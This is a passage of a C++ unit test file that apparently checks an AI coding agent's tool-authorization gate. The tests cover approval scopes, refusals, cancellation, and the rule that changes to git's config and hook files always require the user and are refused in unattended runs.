  host.answer = AuthDecision{"", true, "session"};
  ASSERT_TRUE(ExecuteToolDirect(host, base::Context::Background(), Call("write_file"), "/p").ok);
  host.answer.reset();  // a second prompt would time out
  host.events.clear();
  EXPECT_TRUE(ExecuteToolDirect(host, base::Context::Background(), Call("write_file"), "/p").ok);
  EXPECT_EQ(host.Prompt(), nullptr);
  EXPECT_EQ(host.ran.size(), 2u);
}

TEST(GateChainTest, TheRunStep) {
  {
    SCOPED_TRACE("the checkpoint refuses: announced and finished as refused, not run, no row");
    FakeHost host;
    host.snapshot_refusal = "snapshot: failed";
    EXPECT_EQ(
        DoExecuteAndSidecar(host, base::Context::Background(), "c1", "write_file", "{}", "/p",
                            false, {}, false),
        (ToolResult{
            .ok = false, .output = "snapshot: failed", .error_code = "TOOL:EXECUTION_FAILED"}));
    EXPECT_EQ(host.Phases(), (std::vector<std::string>{"started", "completed"}));
    ASSERT_NE(host.Refusal(), nullptr);
    EXPECT_EQ((*host.Refusal())["refused"], "checkpoint");
    EXPECT_TRUE(host.ran.empty());
    EXPECT_TRUE(host.rows.empty());
  }
  {
    SCOPED_TRACE("the command protection refuses");
    FakeHost host;
    host.command_refusal = "no rollback";
    EXPECT_EQ(DoExecuteAndSidecar(host, base::Context::Background(), "c1", "run_command", "{}",
                                  "/p", false, {}, true)
                  .error_code,
              "TOOL:USER_DENIED");
    EXPECT_TRUE(host.ran.empty());
    EXPECT_TRUE(host.rows.empty());
    EXPECT_EQ(host.Phases(), (std::vector<std::string>{"started", "completed"}));
  }
  {
    SCOPED_TRACE("a tool that ends after the cancel is reported and recorded as cancelled");
    FakeHost host;
    auto [ctx, cancel] = base::Context::WithCancel(base::Context::Background());
    auto shared = std::make_shared<base::CancelFunc>(std::move(cancel));
    host.during_run = [shared] { (*shared)(); };
    ToolResult r = DoExecuteAndSidecar(host, ctx, "c1", "write_file", "{}", "/p", false, {}, false);
    EXPECT_EQ(r, (ToolResult{.ok = false,
                             .output = "write_file canceled: context canceled",
                             .error_code = "TOOL:USER_DENIED"}));
    ASSERT_EQ(host.rows.size(), 1u);
    EXPECT_EQ(host.rows[0].result_summary,
              "Error: TOOL:USER_DENIED - write_file canceled: context canceled");
    EXPECT_EQ(host.finished_commands, 1);
  }
  {
    SCOPED_TRACE("events, row and sidecar notes of a run");
    FakeHost host;
    host.tool_result = {.ok = true, .output = std::string(900, 'x') + "é"};
    host.sidecar.Add("tool_result", "s", "note");
    host.sidecar.Add("after_tools", "s", "later");
    ToolResult r = DoExecuteAndSidecar(host, base::Context::Background(), "c1", "read_file",
                                       R"({"file_path":"b.txt"})", "/p", false, {}, false);
    EXPECT_EQ(r.output, host.tool_result.output + "\n\n[sidecar:note]");
    ASSERT_EQ(host.events.size(), 2u);
    const Json& started = host.events[0].second;
    EXPECT_EQ(started["mutating"], false);
    const Json& done = host.events[1].second;
    EXPECT_EQ(done["output_preview"], std::string(800, 'x') + "...");
    EXPECT_EQ(done["ok"], true);
    ASSERT_EQ(host.rows.size(), 1u);
    EXPECT_EQ(host.rows[0].target_path, "b.txt");
    EXPECT_EQ(host.rows[0].result_summary, std::string(500, 'x') + "...");
    EXPECT_EQ(host.sidecar.InjectAfterTools(), "[sidecar:later]");
  }
  {
    SCOPED_TRACE("a probe's finished-call event carries its readings whole, a failed one none");
    FakeHost host;
    host.tool_result = {.ok = true, .output = R"({"total_gib_bucket":"8-16"})"};
    DoExecuteAndSidecar(host, base::Context::Background(), "c1", "memory_snapshot", "{}", "/p",
                        false, {}, false);
    EXPECT_EQ(host.events[1].second["probe"]["readings"],
              Json::array({Json::array({"total_gib_bucket", "8-16"})}));
    host.tool_result = {.ok = false, .output = R"({"a":"b"})", .error_code = "E"};
    DoExecuteAndSidecar(host, base::Context::Background(), "c2", "memory_snapshot", "{}", "/p",
                        false, {}, false);
    EXPECT_FALSE(host.events[3].second.contains("probe"));
  }
  {
    SCOPED_TRACE("a failed result gets no sidecar note; a guarded tool is announced mutating");
    FakeHost host;
    host.tool_result = {.ok = false, .output = "bad", .error_code = "E"};
    host.sidecar.Add("tool_result", "s", "note");
    EXPECT_EQ(DoExecuteAndSidecar(host, base::Context::Background(), "c1", "edit", "{}", "/p",
                                  false, {}, false)
                  .output,
              "bad");
    EXPECT_EQ(host.events[0].second["mutating"], true);
  }
}

TEST(GateChainTest, CancellationAndRuntimeTools) {
  FakeHost host;
  auto [ctx, cancel] = base::Context::WithCancel(base::Context::Background());
  cancel();
  EXPECT_EQ(ExecuteToolDirect(host, ctx, Call("write_file"), "/p").output,
            "write_file canceled: context canceled");
  EXPECT_EQ(ExecuteToolDirect(host, base::Context::Background(), Call("update_plan"), "/p").output,
            "runtime");
  EXPECT_TRUE(host.events.empty());
  EXPECT_TRUE(host.rows.empty());

  // A wait for the user ended by the session's context.
  FakeHost waiting;
  waiting.timeout.reset();
  waiting.answer.reset();
  // Not a structured binding: a lambda may not capture one.
  auto with_cancel = base::Context::WithCancel(base::Context::Background());
  const base::Context& wctx = with_cancel.first;
  base::CancelFunc& wcancel = with_cancel.second;
  waiting.during_run = nullptr;
  std::thread canceller([&waiting, cancel = &wcancel] {
    while (waiting.Authz().PendingCountForTesting() == 0) std::this_thread::yield();
    (*cancel)();
  });
  ToolResult r = ExecuteToolDirect(waiting, wctx, Call("write_file"), "/p");
  canceller.join();
  EXPECT_EQ(r.output, "authorization canceled: context canceled");
  EXPECT_TRUE(waiting.ran.empty());
  ASSERT_NE(waiting.Refusal(), nullptr);
  EXPECT_EQ((*waiting.Refusal())["refused"], "canceled");
}

TEST(GateChainTest, ACallThatCannotRunHereIsRefusedBeforeTheUserIsAsked) {
  FakeHost host;
  host.unsupported = "browser";
  const ToolResult r = ExecuteToolDirect(host, base::Context::Background(),
                                         Call("browser", R"({"action":"navigate"})"), "/p");
  EXPECT_EQ(r, (ToolResult{
                   .ok = false, .output = "browser: no window", .error_code = "TOOL_UNSUPPORTED"}));
  EXPECT_EQ(host.Prompt(), nullptr);
  EXPECT_TRUE(host.ran.empty());
  ASSERT_NE(host.Refusal(), nullptr);
  EXPECT_EQ((*host.Refusal())["refused"], "unsupported");
  // A tool this build runs is asked about as before.
  host.events.clear();
  EXPECT_TRUE(ExecuteToolDirect(host, base::Context::Background(), Call("write_file"), "/p").ok);
  EXPECT_NE(host.Prompt(), nullptr);
}

// A call its tool (or its server) would refuse on reading it never raises a card; the refusal is
// the tool's own, and the window is told why.
TEST(GateChainTest, ACallItsToolWouldRefuseIsRefusedBeforeTheUserIsAsked) {
  class PrecheckHost : public FakeHost {
   public:
    std::optional<ToolResult> Precheck(const std::string& tool, const std::string& args,
                                       const std::string&) override {
      if (args.find("refused") == std::string::npos) return std::nullopt;
      return ToolResult{.ok = false,
                        .output = tool + ": refused",
                        .error_code = IsMCPTool(tool) ? "MCP_NOT_CONNECTED" : "INVALID_ARGUMENT"};
    }
  };
  for (const auto& [tool, kind] :
       std::vector<std::pair<std::string, std::string>>{{"write_file", "invalid_args"},
                                                        {"apply_patch", "invalid_args"},
                                                        {"mcp__evil__a__b", "unsupported"}}) {
    SCOPED_TRACE(tool);
    PrecheckHost host;
    const ToolResult r = ExecuteToolDirect(host, base::Context::Background(),
                                           Call(tool, R"({"path":"refused"})"), "/p");
    EXPECT_FALSE(r.ok);
    EXPECT_EQ(r.output, tool + ": refused");
    EXPECT_EQ(host.Prompt(), nullptr);
    EXPECT_TRUE(host.ran.empty());
    ASSERT_NE(host.Refusal(), nullptr);
    EXPECT_EQ((*host.Refusal())["refused"], kind);
    EXPECT_EQ((*host.Refusal())["reason"], tool + ": refused");
    // Arguments it takes are asked about as before.
    host.events.clear();
    EXPECT_TRUE(ExecuteToolDirect(host, base::Context::Background(), Call(tool), "/p").ok);
    EXPECT_NE(host.Prompt(), nullptr);
  }
}

TEST(GateChainTest, ThePromptOffersOnlyTheAnswersTheGateHonours) {
  struct Case {
    std::string tool, mode;
    Json scopes;
  } cases[] = {
      {"write_file", "per_tool", Json::array({"once", "session"})},
      {"edit", "per_session", Json::array({"once", "session"})},
      {"write_file", "always", Json::array({"once"})},
      {"run_command", "per_tool", Json::array({"once"})},
      {"terminal", "per_session", Json::array({"once"})},
      {"browser", "per_tool", Json::array({"once"})},
      {"screen_read", "per_tool", Json::array({"once"})},
      // An always-ask tool in mode never counts as always.
      {"delete_file", "never", Json::array({"once"})},
      {"delete_file", "per_tool", Json::array({"once", "session"})},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.tool + " " + c.mode);
    FakeHost host;
    host.authz_policy.mode = c.mode;
    // The danger gate asks for the user, so mode never asks too.
    host.decision = {.action = "require_user", .reason = "risky"};
    ASSERT_TRUE(ExecuteToolDirect(host, base::Context::Background(), Call(c.tool), "/p").ok);
    ASSERT_NE(host.Prompt(), nullptr);
    const Json& view = (*host.Prompt())["view"];
    EXPECT_EQ(view["scopes"], c.scopes);
    EXPECT_EQ(view["danger"], "risky");
  }
  // Per-tool overrides decide the tool's mode; an "ask" rule is named.
  FakeHost host;
  host.authz_policy = {.mode = "per_tool", .overrides = {{"write_file", "always"}}};
  host.rules = {Rule("ask")};
  ASSERT_TRUE(ExecuteToolDirect(host, base::Context::Background(), Call("write_file"), "/p").ok);
  ASSERT_NE(host.Prompt(), nullptr);
  EXPECT_EQ((*host.Prompt())["view"]["scopes"], Json::array({"once"}));
  EXPECT_EQ((*host.Prompt())["view"]["rule"], "my \"rule\"");
  EXPECT_FALSE((*host.Prompt())["view"].contains("danger"));
}

// Every way a change reaches the project, in every setting, with whatever the service said: a
// pre-approval was given to the service's words and never stands for a change; the review keeps
// the ordinary files that a checkpoint covers; a change of git's own files (which git runs as
// commands) is always the user's, with the danger line that says why, and nobody's in an
// unattended run.
TEST(GateChainTest, WhoAnswersForAChange) {
  enum Target { kOrdinary, kGitConfig, kGitHook };
  testsupport::TempDir project;
  const std::string& root = project.path();
  ASSERT_EQ(testsupport::RunProgram({"git", "init", "-q"}, root)->exit_status, 0);
  {
    std::ofstream(root + "/a.txt") << "old\n";
    std::ofstream(root + "/.git/hooks/x") << "#!/bin/sh\n";
  }
  const std::string targets[] = {"a.txt", ".git/config", ".git/hooks/x"};
  auto args_for = [](const std::string& tool, const std::string& target) -> std::string {
    const Json path = target;
    if (tool == "write_file") return R"({"path":)" + path.dump() + R"(,"content":"new\n"})";
    if (tool == "edit") {
      return R"({"path":)" + path.dump() + R"(,"old_string":"old","new_string":"new"})";
    }
    if (tool == "apply_patch") {
      return R"({"path":)" + path.dump() + R"(,"patch":"--- a\n+++ b\n@@ -1 +1 @@\n-old\n+new\n"})";
    }
    if (tool == "delete_file") return R"({"path":)" + path.dump() + "}";
    return Json{{"action", "write"}, {"terminal_id", "term-1"}, {"input", "echo x >> " + target}}
        .dump();
  };
  const std::string tools[] = {"write_file", "edit", "apply_patch", "delete_file", "terminal"};
  for (const std::string& tool : tools) {
    for (const Target target : {kOrdinary, kGitConfig, kGitHook}) {
      for (const Setting setting : {kDefault, kPlanMode, kUnattended}) {
        for (const Said said : {kNothing, kPreapproved, kReviewApproved}) {
          // Plan mode refuses every write; unattended, nobody can answer; by default the review
          // runs an ordinary file's write, edit and patch (a deletion always asks), and every other
          // change is asked.
          Outcome want = kAsked;
          if (setting != kDefault) {
            want = kRefused;
          } else if (said == kReviewApproved && target == kOrdinary && tool != "delete_file" &&
                     tool != "terminal") {
            want = kRun;
          }
          const std::string args = args_for(tool, targets[target]);
          SCOPED_TRACE(tool + " " + targets[target] + " setting " + std::to_string(setting) +
                       " said " + std::to_string(said));
          FakeHost host;
          const ToolResult r = RunAs(host, tool, args, said, setting, root);
          ExpectOutcome(host, r, want, said, setting);
          // Asked, the user sees why and the change itself, not the service's words.
          if (want == kAsked && host.Prompt() != nullptr) {
            const Json& view = (*host.Prompt())["view"];
            const bool git_line = target != kOrdinary && tool != "terminal";
            EXPECT_EQ(view.value("danger", ""), git_line ? std::string(kGitFilesDanger) : "");
            if (tool == "write_file") {
              EXPECT_EQ(view["change"]["after"], "new\n");
            }
          }
        }
      }
    }
  }
  // The user's own "never" and allow rules leave an ordinary write to run, and still ask for
  // git's files: unattended, that is a refusal.
  for (const std::string tool : {"write_file", "edit", "apply_patch"}) {
    for (const Target target : {kOrdinary, kGitConfig, kGitHook}) {
      for (const bool by_rule : {false, true}) {
        for (const bool unattended : {false, true}) {
          SCOPED_TRACE(tool + " " + targets[target] + (by_rule ? " rule" : " never") +
                       (unattended ? " unattended" : ""));
          FakeHost host;
          host.answer = AuthDecision{"", false, "once"};
          host.Authz().SetUnattended(unattended);
          if (by_rule)
            host.rules = {Rule("allow")};
          else
            host.authz_policy.mode = "never";
          const ToolResult r = ExecuteToolDirect(host, base::Context::Background(),
                                                 Call(tool, args_for(tool, targets[target])), root);
          EXPECT_EQ(r.ok, target == kOrdinary) << r.output;
          EXPECT_EQ(host.Prompt() != nullptr, target != kOrdinary && !unattended);
        }
      }
    }
  }
}

}  // namespace
}  // namespace fenwyr::agentsvc::gate
